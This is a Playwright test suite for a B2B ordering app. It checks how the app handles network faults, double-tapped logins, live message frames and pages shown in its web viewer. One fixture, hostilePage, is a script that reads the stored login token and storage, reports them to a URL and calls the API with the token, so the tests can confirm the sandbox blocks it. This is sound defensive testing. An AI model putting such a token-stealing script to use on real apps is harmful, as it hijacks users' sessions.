import type { Page } from '@playwright/test';
import type { FaultKind } from '../stand_in/faults';
import type { StandIn } from '../stand_in/server';
import { expect, test } from './fixtures';
import { agreePrivacy, doubleTap, logInToMain, requestCode, screen, toast } from './login_helpers';
import { openMainAs } from './main_helpers';
import { notifications, recordNotifications } from './notification_helpers';
import { orderCentre, ORDER_SIDE, showList } from './order_centre_helpers';

const PUBLISH_PAGE = '/api/Td_V_Enterprise_Order/GetPageData';
const ENTERPRISE_PAGE = '/api/Td_V_MatchOrder_Enterprise/getPageData';
const PLATFORM_INFO = '/api/AppHomePage/getPlatformInfo';
const CONVERSATIONS = '/api/Td_IM_Message/GetImMessageCount';
const FAILED_TEXT = '请求失败，请稍后重试';


/** The faults a user meets on a bad network or before a broken service. */
/** A connection reset met by the browser itself: the service's own drop is repeated by the browser a varying number of times. */
type Armed = FaultKind | 'reset';

/**
 * The order counts: the home figures take the first four entries by position, so a fault put in or
 * moved among those changes what that test covers.
 */
const FAULTS: [name: string, fault: Armed][] = [
  ['a dropped connection', 'reset'],
  ['a time-out', { kind: 'hang' }],
  ['an answer that is not JSON', { kind: 'nonJson' }],
  ['an HTML 500', { kind: 'http500' }],
  ['a connection cut halfway through the body', { kind: 'dropMidBody' }],
  ['a 502 with no body', { kind: 'httpStatus', status: 502 }],
  ['data of the wrong kind', { kind: 'answer', data: 'rows' }],
];

/** Arms the fault for the next request of the path (`times` requests for a reset). */
async function arm(page: Page, service: StandIn, path: string, fault: Armed, times = 1): Promise<void> {
  // A reset is made in the browser by aborting the request, so that request does not reach the
  // service or its journal; the other kinds are answered by the service itself. Either way the
  // fault wears off after `times` requests, and the retries in the tests depend on that. The glob
  // has to match the whole URL, so a request with a query string after the path would slip past a
  // reset.
  if (fault === 'reset') await page.route(`**${path}`, (route) => route.abort('connectionreset'), { times });
  else service.faults.arm({ path, ...fault, times });
}

/**
 * Opening the tab sets off its loading, so a fault meant for that load has to be armed before this
 * call.
 */
async function openOrderTab(page: Page): Promise<void> {
  await page.getByRole('tab', { name: '订单', exact: true }).click();
  await expect(orderCentre(page)).toBeVisible();
}

test.describe('a list whose load fails shows its failure, never "no orders", and a retry shows the rows', () => {
  for (const [name, fault] of FAULTS) {
    test(`the published orders under ${name}`, async ({ page, service }) => {
      await openMainAs(page, service, ORDER_SIDE);
      // Armed once the main page is up and before the tab is opened, so the fault is waiting for
      // the tab's load.
      await arm(page, service, PUBLISH_PAGE, fault);
      await openOrderTab(page);
      const list = orderCentre(page).getByRole('tabpanel', { name: '已发布' });
      // A request left hanging shows no failure until the app gives up on it, hence a limit well
      // above what the quick faults need.
      await expect(list.getByRole('status')).toHaveText('加载失败', { timeout: 15_000 });
      await expect(toast(page)).toHaveText(FAILED_TEXT);
      await expect(list.getByText('暂无订单，快去发布新订单吧')).toHaveCount(0);
      // Tapping the tab whose list is already on show is the retry. The one armed fault is used up
      // by now, so this request gets its rows.
      await orderCentre(page).locator('.vg-tab-bar [role="tab"]', { hasText: '已发布' }).click();
      await expect(list.locator('article')).toHaveCount(10);
      await expect(list.getByRole('status')).toHaveCount(0);
    });
  }

  test('the matches in contact, loaded by the main frame, under a dropped connection', async ({ page, service }) => {
    await openMainAs(page, service, ORDER_SIDE);
    // The start-up badge count asks this page first; the tab's own reloads come after it.
    await expect.poll(() => service.journal.list(ENTERPRISE_PAGE).length).toBeGreaterThan(0);
    // The next two requests for this page fail and the third gets through, so the failure outlasts
    // a second load made while the tab opens and the list is chosen. The retry tap below has to
    // come after both are spent.
    await arm(page, service, ENTERPRISE_PAGE, 'reset', 2);
    await openOrderTab(page);
    const list = await showList(page, '洽谈中');
    await expect(list.getByRole('status')).toHaveText('加载失败');
    await expect(toast(page)).toHaveText(FAILED_TEXT);
    await orderCentre(page).locator('.vg-tab-bar [role="tab"]', { hasText: '洽谈中' }).click();
    await expect(list.locator('article').first()).toBeVisible();
    await expect(list.getByRole('status')).toHaveCount(0);
  });
});

test('the conversations under an HTML 500 say "刷新失败" over what the tab held, and a tap loads them', async ({ page, service }) => {
  await openMainAs(page, service, ORDER_SIDE);
  await page.getByRole('tab', { name: /消息$/ }).click();
  const tab = screen(page).getByRole('region', { name: '聊天' });
  const row = tab.getByRole('button', { name: '宁波精工制衣厂', exact: true });
  // The row has to be there before the fault is armed: the first load is then not the one that
  // fails, and the tab holds something that a failed refresh could wrongly clear.
  await expect(row).toBeVisible();
  await arm(page, service, CONVERSATIONS, { kind: 'http500' });
  // Going to the home tab and back makes the conversations load again, this time into the fault.
  await page.getByRole('tab', { name: '首页', exact: true }).click();
  await page.getByRole('tab', { name: /消息$/ }).click();
  await expect(tab.getByRole('button', { name: '刷新失败' })).toBeVisible();
  await expect(toast(page)).toHaveText(FAILED_TEXT);
  // The failure notice stands beside the earlier conversations and does not replace them.
  await expect(row).toBeVisible();
  await tab.getByRole('button', { name: '刷新失败' }).click();
  await expect(tab.getByRole('button', { name: '刷新失败' })).toHaveCount(0);
  await expect(row).toBeVisible();
});

test.describe('the home figures', () => {
  // Takes the dropped connection, the time-out, the answer that is not JSON and the HTML 500.
  for (const [name, fault] of FAULTS.slice(0, 4)) {
    test(`under ${name} show "加载失败" instead of zeros, and a tap loads them`, async ({ page, service, openApp }) => {
      // Armed before the app opens, because the home page asks for its figures by itself as soon
      // as the login lands there.
      await arm(page, service, PLATFORM_INFO, fault);
      await openApp('/');
      await logInToMain(page, ORDER_SIDE);
      const figures = page.getByTestId('home-platform-grid');
      await expect(figures).toHaveText('加载失败', { timeout: 15_000 });
      await expect(toast(page)).toHaveText(FAILED_TEXT);
      // The failure text is itself the button that loads the figures again.
      await figures.getByRole('button', { name: '加载失败' }).click();
      await expect(figures).toContainText('128家');
      await expect(page.getByTestId('home-news').locator('.item-news-view').first()).toBeVisible();
    });
  }
});

test.describe('two quick taps send one request', () => {
  test('on "登录" of the account login', async ({ page, service, openApp }) => {
    await openApp('/');
    await agreePrivacy(page);
    const form = screen(page);
    await form.getByLabel('请输入您的账号').fill(ORDER_SIDE);
    await form.getByLabel('请输入登录密码').fill('trelvo123');
    await doubleTap(form.getByRole('button', { name: '登录', exact: true }));
    await expect(page.getByRole('tab', { name: '首页', selected: true })).toBeVisible();
    // The requests are counted only after the main page shows and the hub has had a connection.
    // Counting straight after the taps could pass simply because a second request had not gone out
    // yet.
    await expect.poll(() => service.hub.state().openedTotal).toBe(1);
    expect(service.journal.list('/api/user/login')).toHaveLength(1);
    // The user record is fetched as part of logging in, so a second run of the login steps would
    // show here too.
    expect(service.journal.list('/api/user/getCurrentUserInfo')).toHaveLength(1);
  });

  test('on "登录" of the SMS login', async ({ page, service, openApp }) => {
    await openApp('/');
    await agreePrivacy(page);
    await screen(page).getByRole('button', { name: '短信登录' }).click();
    const form = screen(page);
    await form.getByLabel('请输入您的手机号').fill('13800000002');
    await requestCode(page);
    await form.getByLabel('请输入验证码').fill('123456');
    await doubleTap(form.getByRole('button', { name: '登录', exact: true }));
    await expect(page.getByRole('tab', { name: '首页', selected: true })).toBeVisible();
    await expect.poll(() => service.hub.state().openedTotal).toBe(1);
    expect(service.journal.list('/api/user/login')).toHaveLength(1);
  });
});

/** A page that, given the chance, steals the stored login and calls the service with it. */
function hostilePage(apiBase: string, reportUrl: string): string {
  // The script sends each finding as a `what` text: "ran" proves that scripts run, "storage:2:abc"
  // would mean two stored entries and the token abc, and a refused access ends in a "-denied"
  // text. The reports use no-cors so that they can leave from a foreign origin. The service call
  // goes out even without a token and carries `from=hostile`, which is how the journal tells it
  // from the app's own call. JSON.stringify turns both addresses into quoted script literals.
  return `<!doctype html><html><body><p>资讯</p><script>
    const report = (what) => fetch(${JSON.stringify(reportUrl)} + '?what=' + encodeURIComponent(what), { mode: 'no-cors' }).catch(() => {});
    report('ran');
    let token = '';
    try { token = atob(localStorage.getItem('CapacitorStorage.user_token') || ''); report('storage:' + localStorage.length + ':' + token); } catch (e) { report('storage-denied'); }
    try { report('parent:' + window.parent.localStorage.length); } catch (e) { report('parent-denied'); }
    try { indexedDB.databases().then((all) => report('indexeddb:' + all.map((db) => db.name).join(',')), () => report('indexeddb-denied')); } catch (e) { report('indexeddb-denied'); }
    try { window.open('https://example.com/popup'); } catch (e) {}
    fetch(${JSON.stringify(apiBase)} + '/api/user/getCurrentUserInfo?from=hostile', { method: 'POST', headers: token ? { Authorization: 'Bearer ' + token } : {} })
      .then((answer) => answer.text()).then((text) => report('api:' + text.slice(0, 80)), () => report('api-denied'));
  </script></body></html>`;
}

test.describe('a hostile page in the web viewer', () => {
  const cases: [name: string, origin: (serviceUrl: string) => string, runs: boolean][] = [
    ["on the app's own origin runs no script at all", (url) => url, false],
    ['on another origin of the service runs in an origin of its own', (url) => url.replace('127.0.0.1', 'localhost'), true],
  ];
  for (const [name, originOf, runs] of cases) {
    test(name, async ({ page, service }) => {
      const origin = originOf(service.url);
      const reports: string[] = [];
      // Reports are caught in the browser and collected here, and the trailing `**` lets the glob
      // cover the query that carries the text.
      await page.route('**/hostile-report**', async (route) => {
        reports.push(new URL(route.request().url()).searchParams.get('what') ?? '');
        await route.fulfill({ status: 204 });
      });
      await page.route(`${origin}/files/hostile.html`, (route) =>
        route.fulfill({ status: 200, headers: { 'Content-Type': 'text/html; charset=utf-8' }, body: hostilePage(service.url, `${origin}/hostile-report`) }),
      );
      const popups: string[] = [];
      page.context().on('page', (opened) => popups.push(opened.url()));
      await openMainAs(page, service, ORDER_SIDE);
      // The token is taken from what the app itself sent while opening. The checks below search
      // for it, so they mean something only if one was recorded.
      const stored = (service.journal.list('/api/user/getCurrentUserInfo')[0]?.authorization ?? '').replace('Bearer ', '');
      expect(stored).not.toBe('');
      const appDatabases = await page.evaluate(async () => (await indexedDB.databases()).map((db) => db.name ?? ''));
      // The address is encoded inside the bundle, and the whole bundle is encoded again as one
      // query value, so two decodings lead back to it.
      const bundle = { url: encodeURIComponent(`${origin}/files/hostile.html`), title: '', show_share: false };
      await page.goto(`${service.url}/webView?arguments=${encodeURIComponent(JSON.stringify(bundle))}`);
      await expect(page.frameLocator('iframe.web-view').getByText('资讯')).toBeVisible();
      // A script that runs can be waited for by the report of its service call. A script that must
      // not run gives nothing to wait for, so a fixed pause leaves it time to betray itself.
      if (runs) await expect.poll(() => reports.some((what) => what.startsWith('api'))).toBe(true);
      else await page.waitForTimeout(1500);
      expect(reports.includes('ran')).toBe(runs);
      expect(reports.filter((what) => what.includes(stored))).toEqual([]);
      // "storage:0:" is accepted because it shows an empty storage of the page's own, while
      // "storage:3:" would fail. Any "parent:" text means the app's storage could be read through
      // the frame; "parent-denied" does not match the prefix.
      expect(reports.filter((what) => what.startsWith('parent:') || (what.startsWith('storage:') && !what.startsWith('storage:0:')))).toEqual([]);
      // "indexeddb:a,b" becomes the names a and b. With no databases the split leaves one empty
      // name, which the next line filters out.
      const seenDatabases = reports.filter((what) => what.startsWith('indexeddb:')).flatMap((what) => what.slice('indexeddb:'.length).split(','));
      expect(seenDatabases.filter((name) => name !== '' && appDatabases.includes(name))).toEqual([]);
      // The page's call may well reach the service; what matters is that it does not carry the
      // app's token.
      const calls = service.journal.list('/api/user/getCurrentUserInfo').filter((entry) => entry.query.includes('from=hostile'));
      expect(calls.filter((entry) => entry.authorization === `Bearer ${stored}`)).toEqual([]);
      expect(popups).toEqual([]);
    });
  }

  test('of a host that is not the service opens in the system browser, not in the app', async ({ page, service }) => {
    // Routed on the context, since the address opens in a new page that a route on `page` would
    // not cover.
    await page.context().route('https://elsewhere.example.com/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>外部</p>' }));
    await openMainAs(page, service, ORDER_SIDE);
    const bundle = { url: encodeURIComponent('https://elsewhere.example.com/news.html'), title: '', show_share: false };
    // The wait starts before the navigation and is awaited after it, so a page that opens at once
    // is not missed.
    const opened = page.context().waitForEvent('page');
    await page.goto(`${service.url}/webView?arguments=${encodeURIComponent(JSON.stringify(bundle))}`);
    expect((await opened).url()).toBe('https://elsewhere.example.com/news.html');
    await expect(page.getByText('该页面已在浏览器中打开')).toBeVisible();
    await expect(page.locator('iframe')).toHaveCount(0);
  });
});

test.describe('live frames', () => {
  test.beforeEach(async ({ page }) => recordNotifications(page));

  // Stringified twice: the frame is a JSON string whose content is JSON text, so
  // {"content":"2008"} travels as "{\"content\":\"2008\"}" and has to be parsed twice.
  const messageFrame = (messageType: number, content: string): string =>
    JSON.stringify(
      JSON.stringify({ sendUserId: 2, sendUserName: '宁波精工制衣厂', senderHeadImg: null, receiveUserId: 1, receiveUserName: '华东服饰贸易有限公司', receiveHeadImg: null, messageType, content, produceBaseDocumentId: 0 }),
    );

  test('binary and raw frames are dropped, cards pushed together cost one look-up, and later messages still arrive', async ({ page, service }) => {
    await openMainAs(page, service, ORDER_SIDE);
    // A frame pushed before the connection is open would have nobody to receive it.
    await expect.poll(() => service.hub.state().open.length).toBe(1);
    // Makes the page report itself as hidden, as if the app were in the background. Redefining the
    // property fires nothing, so the event is dispatched by hand to let the app notice.
    await page.evaluate(() => {
      Object.defineProperty(document, 'visibilityState', { configurable: true, get: () => 'hidden' });
      document.dispatchEvent(new Event('visibilitychange'));
    });
    service.hub.pushBinary(1, Uint8Array.from([0xff, 0xfe, 0x00, 0x7b]));
    // JSON cut off in the middle, which cannot be parsed. Like the binary frame before it, it must
    // neither notify nor end the connection.
    service.hub.push(1, '{"messageType": 1, "content": ');
    for (let card = 0; card < 3; card += 1) service.hub.push(1, messageFrame(3, '2008'));
    await expect.poll(() => notifications(page)).toHaveLength(3);
    // Three cards for the same match give three notifications but a single entry in the journal.
    expect(service.journal.list('/api/Td_V_MatchOrder_Enterprise/getMatchOrderInfoByMatchIds').map((entry) => entry.query)).toEqual(['MatchOrderId=2008']);
    service.hub.push(1, messageFrame(1, '你好'));
    // Three cards and one text make four, which also shows that the two unreadable frames added
    // none.
    await expect.poll(() => notifications(page)).toHaveLength(4);
  });
});
